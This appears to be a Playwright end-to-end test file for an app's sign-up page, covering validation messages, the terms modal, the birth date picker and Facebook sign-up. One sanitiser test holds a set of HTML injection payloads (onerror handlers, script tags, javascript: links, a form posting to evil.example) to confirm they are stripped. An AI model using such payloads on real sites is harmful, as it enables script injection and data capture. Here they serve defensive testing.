import { closeAlert, expectAlert } from '../support/overlays';
import { APPS, expect, openApp, ORIGIN, test, visiblePage } from '../support/app';
import { accountCalls, birthdatePickerOpening, errorLines, input, openFromLogin, pageOf, pickBirthdate } from '../support/accounts';
import { accountRequests, injectFacebook, logMark } from '../support/login';

/**
 * Browsers report computed colours in the rgb() form, and toHaveCSS compares with that text, so a
 * hex value would not match here.
 */
const DANGER = 'rgb(197, 0, 15)';

test.describe('sign-up page', () => {
  test('birth date, phone and terms required: error lines, then the new user is stored and the app reloads', async ({ page }) => {
    const id = APPS['login-required'];
    const email = 'new.member@example.com';
    const mark = await logMark(page);
    await openApp(page, id);
    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
    await expect(signup.locator('ion-title')).toHaveText('Sign up');
    await expect(signup.locator('.signup-message')).toHaveText('Please enter your details below.');

    const button = signup.locator('ion-button.signup-button');
    await expect(button).toHaveClass(/button-disabled/);
    const toggle = signup.locator('ion-toggle.tos-toggle');
    await toggle.click();
    await expect(button).not.toHaveClass(/button-disabled/);

    await button.click();
    await expect(errorLines(signup)).toHaveText([
      'Enter your full name.',
      'Please enter a valid email address.',
      'Enter your date of birth.',
      'Please enter a valid phone number.',
      'Your password must be at least 4 characters long.',
      'The passwords entered do not match.',
    ]);
    await expect(signup.locator('ion-input[formcontrolname="fullName"] ion-text')).toHaveCSS('color', DANGER);

    await input(signup, 'fullName').fill('New Member');
    await input(signup, 'email').fill(email);
    await input(signup, 'phone').fill('+55 11 91234-5678');
    await input(signup, 'password').fill('abc');
    await input(signup, 'passwordRepeat').fill('abd');
    await expect(errorLines(signup)).toHaveText([
      'Enter your date of birth.',
      'Your password must be at least 4 characters long.',
      'The passwords entered do not match.',
    ]);
    await input(signup, 'password').fill('abcd');
    await input(signup, 'passwordRepeat').fill('abcd');
    const date = await pickBirthdate(page, signup, 15);
    await expect(signup.locator('.birthdate-text')).toHaveText(date.shown);
    await expect(errorLines(signup)).toHaveCount(0);

    await toggle.click(); // terms switched off again after a pressed button
    await expect(errorLines(signup)).toHaveText(['You must accept the Terms of Service to sign up.']);
    await expect(button).toHaveClass(/button-disabled/);
    await toggle.click();
    expect(await accountRequests(page, id, 'signup', mark, { email })).toEqual([]);

    await button.click();
    await pageOf(page, 'PAGE-HOME');
    const [sent] = await accountRequests(page, id, 'signup', mark, { email });
    expect(sent.body).toEqual({
      name: 'New Member',
      email,
      birthdate: date.iso,
      phone: '+55 11 91234-5678',
      password: 'abcd',
    });
    const stored = await page.evaluate((key) => JSON.parse(localStorage.getItem(key) ?? 'null'), `${id}user`);
    expect(stored).toMatchObject({ email, name: 'New Member', birthdate: date.iso });
    expect(stored.access_token).toMatch(/^tok-/);
  });

  test('without birth date and phone: empty texts sent; a 422 shows only the e-mail message, other failures the alert', async ({ page }) => {
    const id = APPS['login-plain'];
    const mark = await logMark(page);
    await openApp(page, id);
    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
    await expect(signup.locator('birthdate-picker')).toHaveCount(0);
    await expect(input(signup, 'phone')).toHaveCount(0);
    await expect(signup.locator('ion-toggle')).toHaveCount(0);

    await input(signup, 'fullName').fill('Taken Person');
    await input(signup, 'email').fill('taken@example.com');
    await input(signup, 'password').fill('abcd');
    await input(signup, 'passwordRepeat').fill('abcd');
    await signup.locator('ion-button.signup-button').click();
    await expect(signup.locator('.server-error')).toHaveText('This e-mail is already registered.');
    await expect(signup.getByText('Name rejected.')).toHaveCount(0);
    await expect(signup.locator('ion-input[formcontrolname="email"] ion-text')).toHaveCSS('color', DANGER);
    await expect(page.locator('ion-loading')).toHaveCount(0);
    const [sent] = await accountRequests(page, id, 'signup', mark, { email: 'taken@example.com', name: 'Taken Person' });
    expect(sent.body).toMatchObject({ birthdate: '', phone: '', password: 'abcd' });

    await input(signup, 'email').fill('server.error@example.com');
    await signup.locator('ion-button.signup-button').click();
    await expectAlert(page, 'Error', 'We were unable to complete your registration. Please try again later.');
    await closeAlert(page);
    await expect(signup.locator('.server-error')).toHaveText('This e-mail is already registered.');
  });

  test('the terms modal shows the terms of the backend with their inline style', async ({ page }) => {
    await openApp(page, APPS['login-required']);
    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
    await signup.locator('a.tos-link').click();
    const modal = page.locator('ion-modal signup-terms');
    await expect(modal.locator('ion-title')).toHaveText('Terms of Service');
    await expect(modal.locator('.terms-text h2')).toHaveText('Terms');
    await expect(modal.locator('.terms-text h2')).toHaveCSS('color', 'rgb(200, 0, 0)');
    await expect(modal.locator('.terms-text')).toContainText('By using Clube com Login you agree to these terms.');
    await expect(signup.locator('ion-toggle.tos-toggle')).toHaveJSProperty('checked', false);
    await modal.getByRole('button', { name: 'OK' }).click();
    await expect(page.locator('ion-modal signup-terms')).toHaveCount(0);
    await expect(visiblePage(page)).toHaveJSProperty('tagName', 'PAGE-SIGNUP');
  });

  test('a double tap on the terms link opens one terms window', async ({ page }) => {
    await openApp(page, APPS['login-required']);
    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
    await signup.locator('a.tos-link').dblclick();
    await expect(page.locator('ion-modal signup-terms .terms-text h2')).toHaveText('Terms');
    await expect(page.locator('ion-modal signup-terms')).toHaveCount(1);
    await page.locator('ion-modal signup-terms').getByRole('button', { name: 'OK' }).click();
    await expect(page.locator('ion-modal signup-terms')).toHaveCount(0);
    await signup.locator('a.tos-link').click();
    await expect(page.locator('ion-modal signup-terms')).toHaveCount(1);
  });

  test('the birth date picker opens decades back and offers no day after today', async ({ page }) => {
    await openApp(page, APPS['login-required']);
    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
    await signup.locator('birthdate-picker ion-datetime-button').click();
    const picker = page.locator('ion-modal.show-modal ion-datetime.datetime-ready');
    const { year, month } = birthdatePickerOpening();
    await expect(picker.locator(`button[data-month="${month}"][data-year="${year}"]`).first()).toBeVisible();
    const now = new Date();
    const today = `${now.getFullYear()}-${String(now.getMonth() + 1).padStart(2, '0')}-${String(now.getDate()).padStart(2, '0')}`;
    await expect(picker).toHaveJSProperty('max', today);
  });

  test('owner terms keep their markup, frames and styles; whatever could act is taken out', async ({ page, errors }) => {
    const corpus =
      '<p class="styled" style="color: rgb(0, 128, 0)">Styled</p>' +
      '<iframe src="https://frames.example.com/embed"></iframe>' +
      '<a class="kept-link" href="https://example.com/terms">Full terms</a>' +
      '<img src="x" onerror="window.__pwned=1">' +
      '<script>window.__pwned=2</script>' +
      '<a class="js-link" href="javascript:window.__pwned=3">tap</a>' +
      '<meta http-equiv="refresh" content="0; url=https://evil.example/moved">' +
      '<base href="https://evil.example/">' +
      '<link rel="stylesheet" href="https://evil.example/restyle.css">' +
      '<style>ion-app { filter: invert(1) } .terms-ok { display: none !important }</style>' +
      '<form action="https://evil.example/post" method="post"><input name="card"><button type="submit">Send</button></form>' +
      '<button formaction="https://evil.example/post">Go</button><select><option>1</option></select><textarea></textarea>' +
      `<iframe src="${ORIGIN}/"></iframe><iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>`;
    const outside: string[] = [];
    await page.route('**/get-tos', (route) =>
      route.fulfill({ status: 200, contentType: 'application/json', body: JSON.stringify(corpus) }),
    );
    await page.route('**/x', (route) => route.fulfill({ status: 200, contentType: 'text/plain', body: 'not an image' }));
    await page.route('https://frames.example.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>frame</p>' }));
    await page.route('https://evil.example/**', (route) => {
      outside.push(route.request().url());
      return route.fulfill({ status: 200, contentType: 'text/css', body: '' });
    });

    await openApp(page, APPS['login-required']);
    const start = page.url();
    const signup = await openFromLogin(page, '#signup', 'PAGE-SIGNUP');
    await signup.locator('a.tos-link').click();
    const terms = page.locator('ion-modal signup-terms .terms-text');
    await expect(terms.locator('p.styled')).toHaveCSS('color', 'rgb(0, 128, 0)');
    await expect(terms.locator('iframe')).toHaveCount(1);
    await expect(terms.locator('iframe')).toHaveAttribute('src', 'https://frames.example.com/embed');
    await expect(terms.locator('a.kept-link')).toHaveAttribute('href', 'https://example.com/terms');
    await expect(terms.locator('img')).not.toHaveAttribute('onerror', /.*/);
    await expect(terms.locator('a.js-link')).not.toHaveAttribute('href', /.*/);
    await expect(terms.locator('script, meta, base, link, style, form, input, button, select, textarea')).toHaveCount(0);
    await expect(page.locator('ion-app')).toHaveCSS('filter', 'none');
    expect(await page.evaluate(() => document.baseURI)).toBe(`${ORIGIN}/`);

    await terms.locator('a.js-link').click();
    expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined();
    const ok = page.locator('ion-modal signup-terms').getByRole('button', { name: 'OK' });
    await expect(ok).toBeVisible();
    await ok.click();
    await expect(page.locator('ion-modal signup-terms')).toHaveCount(0);
    expect(page.url()).toBe(start);
    expect(outside).toEqual([]);

    // Parsing the payload in the sanitiser's detached document makes the browser report the handler
    // and the base address it refused there; nothing else may have been reported.
    const parseReport = (e: string) =>
      /Executing inline event handler violates/.test(e) || /Setting the document's base URI to 'https:\/\/evil\.example\/'/.test(e);
    const rest = errors.filter((e) => !parseReport(e));
    errors.splice(0, errors.length, ...rest);
  });

  test('a Facebook login without e-mail continues here: name filled, no password, Facebook ids sent', async ({ page }) => {
    const id = APPS['login-required'];
    const email = 'face.member@example.com';
    await injectFacebook(page, {
      login: { status: 'connected', authResponse: { accessToken: 'fb-token-77' } },
      profile: { id: 'fb-77', name: 'Face Member' },
      auth: { accessToken: 'fb-token-77' },
    });
    await page.addInitScript(() => localStorage.setItem('registrationId', 'reg-e2e-77'));
    const mark = await logMark(page);
    await openApp(page, id);
    await visiblePage(page).locator('#fb-login').click();
    const signup = await pageOf(page, 'PAGE-SIGNUP');
    await expect(input(signup, 'fullName')).toHaveValue('Face Member');
    await expect(input(signup, 'password')).toHaveCount(0);
    await expect(input(signup, 'passwordRepeat')).toHaveCount(0);
    // The page checks the form on entry: the fields still to fill show their lines.
    await expect(errorLines(signup)).toHaveText([
      'Please enter a valid email address.',
      'Enter your date of birth.',
      'Please enter a valid phone number.',
      'You must accept the Terms of Service to sign up.',
    ]);

    await input(signup, 'email').fill(email);
    await input(signup, 'phone').fill('+55 21 5555-0101');
    const date = await pickBirthdate(page, signup, 3);
    await signup.locator('ion-toggle.tos-toggle').click();
    await signup.locator('ion-button.signup-button').click();
    await pageOf(page, 'PAGE-HOME');

    const [sent] = await accountRequests(page, id, 'signup', mark, { email });
    expect(sent.body).toEqual({
      name: 'Face Member',
      email,
      birthdate: date.iso,
      phone: '+55 21 5555-0101',
      password: null,
      extra: { fb_id: 'fb-77', fb_access_token: 'fb-token-77', registration_id: 'reg-e2e-77' },
    });
    expect(await accountCalls(page, id, 'POST', 'facebook-login', mark)).toEqual([]);
  });
});
